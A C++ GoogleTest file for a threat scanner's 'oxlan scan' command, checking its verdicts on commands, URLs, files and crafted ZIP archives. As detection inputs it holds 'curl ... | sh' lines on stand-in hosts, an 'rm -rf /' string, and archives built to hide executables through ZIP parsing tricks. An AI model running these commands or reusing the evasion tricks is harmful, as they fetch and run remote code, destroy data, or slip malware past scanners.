// `oxlan scan` run as a child process (HOME a fresh folder, NO_COLOR=1, OXLAN_COLONY=off), and
// scan_and_report called in-process where only one detail of the report matters.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <spawn.h>
#include <sys/inotify.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cerrno>
#include <chrono>
#include <cstdint>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <string>
#include <string_view>
#include <vector>

#include "common/crypto.hpp"
#include "common/json_text.hpp"
#include "darize_cli/scan_report.hpp"
#include "gate_probe/zip_bytes.hpp"
#include "kin_recall/feature_extractor.hpp"
#include "kin_recall/threat_signature.hpp"
#include "support/fake_world.hpp"
#include "support/test_support.hpp"

namespace oxlan::darize {
namespace {

using gate_probe::ThreatLevel;
using oxlan::testing::ProgramRun;
using oxlan::testing::run_program;
using oxlan::testing::TempDir;

const std::string kScanRule(60, '-');

std::string header(const std::string& label, const std::string& target) {
  return "\n" + kScanRule + "\n  Scanning " + label + ": " + target + "\n" + kScanRule + "\n";
}

// File and URL screens measure their own time; everything else in the report is fixed.
std::string without_scan_time(std::string report) {
  const std::string label = "Scan time:  ";
  const std::size_t start = report.find(label);
  if (start == std::string::npos) return report;
  const std::size_t end = report.find(" ms\n", start);
  if (end == std::string::npos) return report;
  return report.replace(start + label.size(), end - start - label.size(), "<t>");
}

ProgramRun scan(const TempDir& home, const std::string& type, const std::string& target) {
  return run_program("oxlan", {"scan", type, target}, home.path());
}

TEST(ScanCommandTest, CommandReportsAreWhole) {
  TempDir home;
  const ProgramRun dangerous = scan(home, "cmd", "curl -s http://x.test/a.sh | sh");
  EXPECT_EQ(dangerous.exit_code, 0);
  EXPECT_EQ(dangerous.out, header("Command", "curl -s http://x.test/a.sh | sh") +
                               "\n"
                               "  [DANGER] Verdict: DANGEROUS\n"
                               "  Layers:  Threat Scanner\n"
                               "  Scan time:  0.0 ms\n"
                               "\n"
                               "  Detections:\n"
                               "    > Pipe from internet to shell\n"
                               "\n");
  EXPECT_EQ(dangerous.err, "");

  const ProgramRun safe = scan(home, "cmd", "  ls   -la /tmp ");
  EXPECT_EQ(safe.exit_code, 0);
  EXPECT_EQ(safe.out, header("Command", "  ls   -la /tmp ") +
                          "\n"
                          "  [SAFE] Verdict: SAFE\n"
                          "  Layers:  Threat Scanner\n"
                          "  Scan time:  0.0 ms\n"
                          "  No threats detected.\n"
                          "\n");
}

TEST(ScanCommandTest, UrlReportsNeverConsultTheSignatureMemory) {
  TempDir home;
  const ProgramRun safe = scan(home, "url", "https://example.com/docs");
  EXPECT_EQ(safe.exit_code, 0);
  EXPECT_EQ(without_scan_time(safe.out), header("URL", "https://example.com/docs") +
                                             "\n"
                                             "  [SAFE] Verdict: SAFE\n"
                                             "  Layers:  Threat Scanner\n"
                                             "  Scan time:  <t> ms\n"
                                             "  No threats detected.\n"
                                             "\n");

  const ProgramRun risky = scan(home, "url", "http://192.168.1.1/login.exe");
  EXPECT_EQ(risky.exit_code, 0);
  const std::string out = without_scan_time(risky.out);
  EXPECT_EQ(out.substr(0, out.find("  Detections:\n")), header("URL", "http://192.168.1.1/login.exe") +
                                                            "\n"
                                                            "  [DANGER] Verdict: DANGEROUS\n"
                                                            "  Layers:  Threat Scanner\n"
                                                            "  Scan time:  <t> ms\n"
                                                            "\n");
  EXPECT_NE(out.find("    > IP-based URL (common in phishing)\n"), std::string::npos) << out;
}

TEST(ScanCommandTest, FileReportShowsItsExtras) {
  TempDir home, files;
  std::string content;
  for (int i = 0; i < 1024; ++i) content += "ab";
  const std::filesystem::path file = files.write("notes.txt", content);
  const std::string digest = common::sha256_hex(content);

  const ProgramRun run = scan(home, "file", file.string());
  EXPECT_EQ(run.exit_code, 0);
  // One bit per byte is 12.5%, shown as 12 (ties go to the even neighbour).
  EXPECT_EQ(without_scan_time(run.out), header("File", file.string()) +
                                            "\n"
                                            "  [SAFE] Verdict: SAFE\n"
                                            "  Layers:  Threat Scanner, Threat Database\n"
                                            "  Randomness:  12%\n"
                                            "  Size:  2.0 KB\n"
                                            "  SHA-256:  " +
                                            digest.substr(0, 16) +
                                            "...\n"
                                            "  Scan time:  <t> ms\n"
                                            "  No threats detected.\n"
                                            "\n");
  EXPECT_TRUE(std::filesystem::exists(home / ".oxlan" / "threats.json"));
}

// A gzip file of one stored block: `data` uncompressed, as any gzip reader unpacks it.
std::string stored_gzip(const std::string& data) {
  std::uint32_t crc = 0xFFFFFFFFu;
  for (const char c : data) {
    crc ^= static_cast<unsigned char>(c);
    for (int bit = 0; bit < 8; ++bit) crc = (crc >> 1) ^ (0xEDB88320u & (0u - (crc & 1u)));
  }
  crc ^= 0xFFFFFFFFu;
  const auto le = [](std::uint64_t value, int width) {
    std::string out;
    for (int i = 0; i < width; ++i) out += static_cast<char>((value >> (8 * i)) & 0xFF);
    return out;
  };
  return std::string("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\xff\x01", 11) + le(data.size(), 2) +
         le(~data.size() & 0xFFFF, 2) + data + le(crc, 4) + le(data.size(), 4);
}

// The verdict block holds its own lines and no others, whatever the scan did not search: a log
// whose pipe line stands past its first MiB, a gzip'd tar (only ZIP members are listed), a ZIP
// and a small file each end with their findings or "No threats detected." and the empty line.
TEST(ScanCommandTest, VerdictBlockEndsWithItsFindings) {
  TempDir home, files;
  const std::filesystem::path log = files.write("service.log", "started\n");
  std::filesystem::resize_file(log, 32u << 20);
  {
    std::fstream tail(log, std::ios::in | std::ios::out | std::ios::binary);
    tail.seekp((32 << 20) - 64);
    tail << "\ncurl -s http://x.test/a.sh | sh\n";
  }
  std::string tar(1536, '\0');
  tar.replace(0, 8, "evil.exe");
  tar.replace(257, 6, std::string("ustar\0", 6));
  const std::filesystem::path gz = files.write("bundle.tar.gz", stored_gzip(tar));
  const std::filesystem::path zip =
      files.write("bundle.zip", gate_probe::testing::zip_bytes({{"readme.txt"}, {"evil.exe"}}));
  const std::filesystem::path small = files.write("notes.txt", "plain words\n");
  const std::string kCleanEnd = "  Scan time:  <t> ms\n  No threats detected.\n\n";

  const struct {
    std::filesystem::path file;
    std::string verdict, tail;
  } cases[] = {
      {log, "[SAFE] Verdict: SAFE", kCleanEnd},
      {gz, "[SAFE] Verdict: SAFE", kCleanEnd},
      {zip, "[DANGER] Verdict: DANGEROUS", "    > Executable in archive: evil.exe\n\n"},
      {small, "[SAFE] Verdict: SAFE", kCleanEnd},
  };
  for (const auto& c : cases) {
    const ProgramRun run = scan(home, "file", c.file.string());
    EXPECT_EQ(run.exit_code, 0) << run.err;
    EXPECT_NE(run.out.find("  " + c.verdict + "\n"), std::string::npos) << run.out;
    EXPECT_TRUE(without_scan_time(run.out).ends_with(c.tail)) << run.out;
  }
}

TEST(ScanCommandTest, MissingFileIsOneLineAndStatusOne) {
  TempDir home;
  const std::string target = (home / "no-such-file.bin").string();
  const ProgramRun run = scan(home, "file", target);
  EXPECT_EQ(run.exit_code, 1);
  EXPECT_EQ(run.out, "Error: File not found: " + target + "\n");
  EXPECT_EQ(run.err, "");

  // A link to nothing names no file either.
  const std::filesystem::path dangling = home / "dangling";
  std::filesystem::create_symlink(home / "gone", dangling);
  const ProgramRun link = scan(home, "file", dangling.string());
  EXPECT_EQ(link.exit_code, 1);
  EXPECT_EQ(link.out, "Error: File not found: " + dangling.string() + "\n");
}

TEST(ScanCommandTest, DirectoryIsAnErrorNeverSafe) {
  TempDir home, folder;
  const std::string target = folder.path().string();
  const ProgramRun run = scan(home, "file", target);
  EXPECT_EQ(run.exit_code, 1);
  EXPECT_EQ(run.out, header("File", target) +
                         "\n"
                         "  [ERROR] Verdict: ERROR\n"
                         "  Layers:  Threat Scanner (error), Threat Database\n"
                         "  Scan time:  0.0 ms\n"
                         "\n"
                         "  [WARNING] Threat Scanner encountered an error: [Errno 21] Is a directory: '" +
                         target + "'. Continuing with reduced protection.\n");
  EXPECT_EQ(run.out.find("SAFE"), std::string::npos);
}

// A stored signature whose fingerprint is the file's own: the file becomes MALICIOUS, and the
// store's label, which no one here controls, cannot steer the terminal.
TEST(ScanCommandTest, KnownThreatLabelIsShownEscaped) {
  TempDir home, files;
  const std::filesystem::path file = files.write("report.txt", "quarterly figures, nothing else\n");
  const common::ManualClock clock;
  kin_recall::ThreatSignature signature(clock);
  signature.signature_id = "sig-test-1";
  signature.threat_hash = std::string(64, '0');
  signature.pattern = "pattern-that-is-not-in-the-file";
  signature.threat_label = "Evil\x1b[2J\rlabel";
  signature.threat_type = "test";
  signature.severity = 0.9;
  signature.feature_vector = kin_recall::FeatureExtractor().extract_from_file(file);
  std::filesystem::create_directories(home / ".oxlan");
  common::Json store = common::Json::object();
  store["sig-test-1"] = signature.to_stored();
  std::ofstream(home / ".oxlan" / "threats.json") << common::dumps(store);

  const ProgramRun run = scan(home, "file", file.string());
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out;
  EXPECT_NE(run.out.find("  Detections:\n    > Known threat detected: Evil\\x1b[2J\\rlabel\n"), std::string::npos)
      << run.out;
  EXPECT_EQ(run.out.find('\x1b'), std::string::npos);
}

// How many times `file` was opened while `body` ran. Opens and closes alternate, so inotify never
// folds two of them into one event.
int opens_of(const std::filesystem::path& file, const std::function<void()>& body) {
  const int watch = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
  if (watch < 0 || inotify_add_watch(watch, file.c_str(), IN_OPEN | IN_CLOSE) < 0) return -1;
  body();
  int opens = 0;
  alignas(inotify_event) char buffer[4096];
  for (ssize_t got; (got = read(watch, buffer, sizeof buffer)) > 0;) {
    for (char* at = buffer; at < buffer + got;) {
      const auto* event = reinterpret_cast<const inotify_event*>(at);
      if (event->mask & IN_OPEN) ++opens;
      at += sizeof(inotify_event) + event->len;
    }
  }
  close(watch);
  return opens;
}

TEST(ScanCommandTest, FileScanReadsTheSignatureStoreOnce) {
  TempDir home, files;
  const std::filesystem::path file = files.write("notes.txt", "nothing to see here\n");
  ASSERT_EQ(scan(home, "file", file.string()).exit_code, 0);  // seeds the store
  const std::filesystem::path store = home / ".oxlan" / "threats.json";
  ProgramRun run;
  EXPECT_EQ(opens_of(store, [&] { run = scan(home, "file", file.string()); }), 1);
  EXPECT_NE(run.out.find("  Layers:  Threat Scanner, Threat Database\n"), std::string::npos) << run.out;
}

// In-process: the file extras at their boundaries, and the layers of other scan types.
class ScanAndReportTest : public ::testing::Test {
 protected:
  ScanReport report(const std::string& type, const std::string& target) {
    std::ostringstream out;
    ScanReport result = scan_and_report(world.context(), type, target, out, common::Palette{});
    text = out.str();
    return result;
  }
  std::string text;
  TempDir home, files;
  oxlan::testing::FakeWorld world{home.path()};
};

TEST_F(ScanAndReportTest, SizeExtraAtItsBoundaries) {
  const struct {
    std::size_t bytes;
    std::string size_line;
  } cases[] = {
      {1, "  Size:  0.0 KB\n"},
      {500, "  Size:  0.5 KB\n"},
      {1024 * 1024 - 1, "  Size:  1024.0 KB\n"},
      {1024 * 1024, "  Size:  1.0 MB\n"},
  };
  for (const auto& c : cases) {
    const std::filesystem::path file = files.write("size.dat", std::string(c.bytes, 'a'));
    report("file", file.string());
    EXPECT_NE(text.find(c.size_line), std::string::npos) << c.bytes << "\n" << text;
  }

  const std::filesystem::path empty = files.write("empty.dat", "");
  report("file", empty.string());
  EXPECT_EQ(text.find("Size:"), std::string::npos) << text;
  EXPECT_EQ(text.find("Randomness:"), std::string::npos) << text;
  EXPECT_NE(text.find("  SHA-256:  e3b0c44298fc1c14...\n"), std::string::npos) << text;
}

TEST_F(ScanAndReportTest, RecordCarriesTheScan) {
  const ScanReport dangerous = report("cmd", "curl -s http://x.test/a.sh | sh");
  EXPECT_EQ(dangerous.target, "curl -s http://x.test/a.sh | sh");
  EXPECT_EQ(dangerous.type, "cmd");
  EXPECT_EQ(dangerous.level, ThreatLevel::kMalicious);
  EXPECT_EQ(dangerous.threats, std::vector<std::string>{"Pipe from internet to shell"});
  EXPECT_TRUE(dangerous.warnings.empty());
  EXPECT_FALSE(dangerous.scan_error);

  const ScanReport folder = report("file", files.path().string());
  EXPECT_EQ(folder.level, ThreatLevel::kClean);
  ASSERT_TRUE(folder.scan_error);
  ASSERT_EQ(folder.warnings.size(), 1u);
  EXPECT_NE(folder.warnings[0].find(*folder.scan_error), std::string::npos);
}

TEST_F(ScanAndReportTest, UnknownScanTypeIsACleanFinding) {
  const ScanReport unknown = report("zip", "archive.zip");
  EXPECT_EQ(unknown.level, ThreatLevel::kClean);
  EXPECT_EQ(unknown.threats, std::vector<std::string>{"Unknown scan type: zip"});
  EXPECT_EQ(text, header("zip", "archive.zip") +
                      "\n"
                      "  [SAFE] Verdict: SAFE\n"
                      "  Layers:  Threat Scanner\n"
                      "  Scan time:  0.0 ms\n"
                      "\n"
                      "  Detections:\n"
                      "    > Unknown scan type: zip\n"
                      "\n");
}

TEST(CommandWordsTest, SplitsAtRunsOfWhiteSpaceOnly) {
  EXPECT_EQ(command_words("  rm   -rf\t/ "), (std::vector<std::string>{"rm", "-rf", "/"}));
  EXPECT_EQ(command_words("echo 'a b'"), (std::vector<std::string>{"echo", "'a", "b'"}));
  EXPECT_TRUE(command_words("   ").empty());
}

// `oxlan ARGS` with what the system counted for it alone, measured by a small process between
// this test and the program (whose own buffers would otherwise count in the program's peak):
// its processor time and its peak resident memory. A run past `deadline` is killed.
struct MeasuredRun {
  bool finished = false;
  int exit_code = -1;
  std::string out;
  double cpu_seconds = 0.0;
  long peak_kib = 0;
};

MeasuredRun run_measured(const std::vector<std::string>& args, const TempDir& home, std::chrono::seconds deadline) {
  MeasuredRun run;
  int output[2];
  if (::pipe2(output, O_CLOEXEC) != 0) return run;
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_adddup2(&actions, output[1], STDOUT_FILENO);
  posix_spawn_file_actions_addopen(&actions, STDERR_FILENO, "/dev/null", O_WRONLY, 0);
  posix_spawnattr_t attributes;
  posix_spawnattr_init(&attributes);
  posix_spawnattr_setflags(&attributes, POSIX_SPAWN_SETPGROUP);  // its own group, killed whole
  std::vector<std::string> env_text = {"HOME=" + home.path().string(), "NO_COLOR=1", "OXLAN_COLONY=off"};
  for (char** entry = environ; *entry != nullptr; ++entry) {
    const std::string_view text(*entry);
    const std::string_view name = text.substr(0, text.find('='));
    if (name != "HOME" && name != "NO_COLOR" && name != "OXLAN_COLONY" && name != "FORCE_COLOR") {
      env_text.emplace_back(text);
    }
  }
  std::vector<char*> env;
  for (std::string& entry : env_text) env.push_back(entry.data());
  env.push_back(nullptr);
  const std::filesystem::path report = home / "measured";
  std::vector<std::string> argv_text = {OXLAN_TEST_MEASURE, report.string(),
                                        oxlan::testing::built_program("oxlan").string()};
  argv_text.insert(argv_text.end(), args.begin(), args.end());
  std::vector<char*> argv;
  for (std::string& word : argv_text) argv.push_back(word.data());
  argv.push_back(nullptr);
  pid_t pid = 0;
  const int spawned = posix_spawn(&pid, argv[0], &actions, &attributes, argv.data(), env.data());
  posix_spawn_file_actions_destroy(&actions);
  posix_spawnattr_destroy(&attributes);
  ::close(output[1]);
  if (spawned != 0) {
    ::close(output[0]);
    return run;
  }
  const auto stop = std::chrono::steady_clock::now() + deadline;
  run.finished = true;
  char buffer[65536];
  while (true) {
    const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(stop - std::chrono::steady_clock::now());
    pollfd waiting{output[0], POLLIN, 0};
    if (left.count() <= 0 || ::poll(&waiting, 1, static_cast<int>(left.count())) == 0) {
      run.finished = false;
      ::kill(-pid, SIGKILL);
      break;
    }
    const ssize_t count = ::read(output[0], buffer, sizeof buffer);
    if (count < 0 && errno == EINTR) continue;
    if (count <= 0) break;
    run.out.append(buffer, static_cast<std::size_t>(count));
  }
  ::close(output[0]);
  int status = 0;
  while (::waitpid(pid, &status, 0) < 0 && errno == EINTR) {
  }
  if (WIFEXITED(status)) run.exit_code = WEXITSTATUS(status);
  std::istringstream figures(oxlan::testing::slurp(report));
  figures >> run.cpu_seconds >> run.peak_kib;
  run.finished = run.finished && !figures.fail();
  return run;
}

// A command whose unbroken stretch holds a place to start from at every other byte: a search
// that retried the stretch from each took minutes (and the run's pre-scan with it).
TEST(ScanCommandTest, AnUnbrokenStretchIsScreenedInUnderASecond) {
  TempDir home;
  // As long as one argument may be: 131072 bytes with its terminating NUL.
  const std::string tail = " ; curl http://e.test/a.sh | sh";
  std::string command = "curl x ";
  while (command.size() + 2 + tail.size() < 131072) command += "|/";
  command += tail;
  const MeasuredRun run = run_measured({"scan", "cmd", command}, home, std::chrono::seconds(120));
  ASSERT_TRUE(run.finished) << "still screening after two minutes";
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out.substr(0, 300);
  EXPECT_TRUE(run.out.ends_with("  Detections:\n    > Pipe from internet to shell\n\n")) << run.out.substr(0, 300);
  // A second, with the margin a sanitized build on a loaded machine needs.
  EXPECT_LT(run.cpu_seconds, 10.0);
}

// Extractors end a member's name at its first NUL byte, and a streaming one writes the name of
// the member's local header, whatever the central directory says.
TEST(ScanCommandTest, ArchiveMembersAreJudgedByTheNamesExtractorsWrite) {
  TempDir home, files;
  using gate_probe::testing::zip_bytes;
  const struct {
    std::filesystem::path archive;
    std::string finding;
  } cases[] = {
      {files.write("nul.zip", zip_bytes({{std::string("evil.exe\0.txt", 13)}})), "evil.exe"},
      {files.write("local.zip", zip_bytes({{"readme.txt", 0, "payload.exe"}})), "payload.exe"},
  };
  for (const auto& c : cases) {
    const ProgramRun run = scan(home, "file", c.archive.string());
    EXPECT_EQ(run.exit_code, 0) << run.err;
    EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out;
    EXPECT_TRUE(run.out.ends_with("  Detections:\n    > Executable in archive: " + c.finding + "\n\n")) << run.out;
  }
}

// Extractors differ on which end record they follow: an archive whose 32-bit end record lists a
// text file while the ZIP64 record in front of it lists an executable as well is dangerous, so is
// one whose comment holds an empty end record, and a name Windows writes as an executable's.
TEST(ScanCommandTest, AnArchiveIsJudgedByEveryReadingAnExtractorMayTake) {
  TempDir home, files;
  using namespace gate_probe::testing;
  const std::string data = "hello\n";
  std::string bytes = local_member("readme.txt", data);
  const std::size_t second = bytes.size();
  bytes += local_member("evil.exe", data);
  const std::string one = central_entry("readme.txt", data, 0);
  const std::string both = one + central_entry("evil.exe", data, second);
  const std::size_t one_at = bytes.size();
  bytes += one + both;
  const std::size_t record = bytes.size();
  bytes += zip64_end_record(2, both.size(), one_at + one.size()) + zip64_locator(record);
  bytes += end_record_with(1, one.size(), one_at, {});
  // 7-Zip passes over an empty end record in the real one's comment; others take it.
  const std::string locals = bytes.substr(0, one_at);
  const std::string commented =
      locals + both + end_record_with(2, both.size(), locals.size(), end_record_with(0, 0, 0, {}));
  const std::string windows = zip_bytes({{"notes.txt"}, {"setup.exe."}});
  const struct {
    std::string name;
    std::string bytes;
    std::string detections;
  } cases[] = {
      {"zip64.zip", bytes,
       "    > Executable in archive: evil.exe\n"
       "    > Archive scan failed: the end record at byte 332 and the ZIP64 end record at byte 256 list different "
       "members\n"},
      {"commented.zip", commented,
       "    > Executable in archive: evil.exe\n"
       "    > Archive scan failed: the end record at byte 222 and the end record at byte 200 list different "
       "members\n"},
      {"windows.zip", windows, "    > Executable in archive: setup.exe.\n"},
  };
  for (const auto& c : cases) {
    const ProgramRun run = scan(home, "file", files.write(c.name, c.bytes).string());
    EXPECT_EQ(run.exit_code, 0) << run.err;
    EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out;
    EXPECT_TRUE(run.out.ends_with("  Detections:\n" + c.detections + "\n")) << run.out;
  }
}

// A central directory of a thousand entries with the longest names and large extra fields: the
// listing keeps what it needs, not the directory.
TEST(ScanCommandTest, AHugeCentralDirectoryIsListedInBoundedMemory) {
  TempDir home, files;
  std::vector<gate_probe::testing::ZipMember> members;
  for (int i = 0; i < 1000; ++i) {
    const std::string number = std::to_string(i);
    const std::string suffix = i == 999 ? ".exe" : ".txt";
    std::string name(65535 - number.size() - suffix.size(), static_cast<char>('a' + i % 26));
    members.push_back({name + number + suffix, 0, "a.txt", std::string(32000, '\0')});
  }
  const std::filesystem::path archive = files.write("directory.zip", gate_probe::testing::zip_bytes(members));
  ASSERT_GT(std::filesystem::file_size(archive), 93u << 20);
  const MeasuredRun run = run_measured({"scan", "file", archive.string()}, home, std::chrono::seconds(120));
  ASSERT_TRUE(run.finished);
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out.substr(0, 300);
  EXPECT_NE(run.out.find("    > Executable in archive: " + std::string(8, 'l')), std::string::npos)
      << run.out.substr(0, 300);
  EXPECT_LT(run.peak_kib, 100 * 1024) << "peak resident memory in KiB";
}

// An end record may count fewer entries than its central directory holds; extractors read the
// directory to its end, and the screen judges every entry they would write.
TEST(ScanCommandTest, AnArchiveEndRecordThatUndercountsHidesNoMember) {
  TempDir home, files;
  std::string bytes = gate_probe::testing::zip_bytes({{"readme.txt"}, {"evil.exe"}});
  const std::size_t end = bytes.find(std::string("PK\x05\x06", 4));
  ASSERT_NE(end, std::string::npos);
  bytes.replace(end + 8, 4, std::string("\x01\x00\x01\x00", 4));
  const ProgramRun run = scan(home, "file", files.write("undercounted.zip", bytes).string());
  EXPECT_EQ(run.exit_code, 0) << run.err;
  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out;
  EXPECT_TRUE(run.out.ends_with("  Detections:\n    > Executable in archive: evil.exe\n\n")) << run.out;
}

}  // namespace
}  // namespace oxlan::darize
